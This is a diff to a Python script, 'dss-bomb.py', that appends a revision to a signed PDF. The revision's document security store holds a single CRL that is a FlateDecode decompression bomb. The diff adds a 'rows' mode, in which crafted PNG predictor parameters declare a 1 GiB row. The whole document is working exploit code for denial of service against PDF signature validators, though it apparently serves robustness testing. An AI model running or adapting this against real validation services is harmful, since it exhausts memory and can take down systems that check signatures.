@@ -1,14 +1,16 @@
 #!/usr/bin/env python3
 """Appends to a signed PDF a revision whose document security store holds, as its one CRL, a
-FlateDecode stream of zeros that inflates to SIZE bytes (some 1,000 times its own size).
+FlateDecode stream of zeros that inflates to SIZE bytes (some 1,000 times its own size); with
+"rows", as one PNG predictor row of the longest the parameters allow (1 GiB).
 
-usage: dss-bomb.py IN OUT SIZE
+usage: dss-bomb.py IN OUT SIZE [rows]
 """
 import re
 import sys
 import zlib
 
 src, out, size = sys.argv[1], sys.argv[2], int(sys.argv[3])
+rows = sys.argv[4:] == ["rows"]
 data = open(src, "rb").read()
 trailer = data[data.rfind(b"trailer"):]
 first = int(re.search(rb"/Size (\d+)", trailer).group(1))
@@ -20,10 +22,13 @@ catalog = body[:body.rindex(b">>")] + b" /DSS %d 0 R >>" % (first + 1)
 
 z = zlib.compressobj(9)
 piece = bytes(1 << 20)
-bomb = b"".join(z.compress(piece[:min(len(piece), size - k)]) for k in range(0, size, len(piece)))
+bomb = z.compress(b"\x02") if rows else b""  # the row's type: "Up"
+bomb += b"".join(z.compress(piece[:min(len(piece), size - k)]) for k in range(0, size, len(piece)))
 bomb += z.flush()
 
-objects = {first: b"<< /Length %d /Filter /FlateDecode >>\nstream\n" % len(bomb) + bomb +
+parms = (b" /DecodeParms << /Predictor 12 /Columns 16777216 /Colors 32 /BitsPerComponent 16 >>"
+         if rows else b"")
+objects = {first: b"<< /Length %d /Filter /FlateDecode%s >>\nstream\n" % (len(bomb), parms) + bomb +
            b"\nendstream",
            first + 1: b"<< /CRLs [%d 0 R] >>" % first,
            root: catalog}
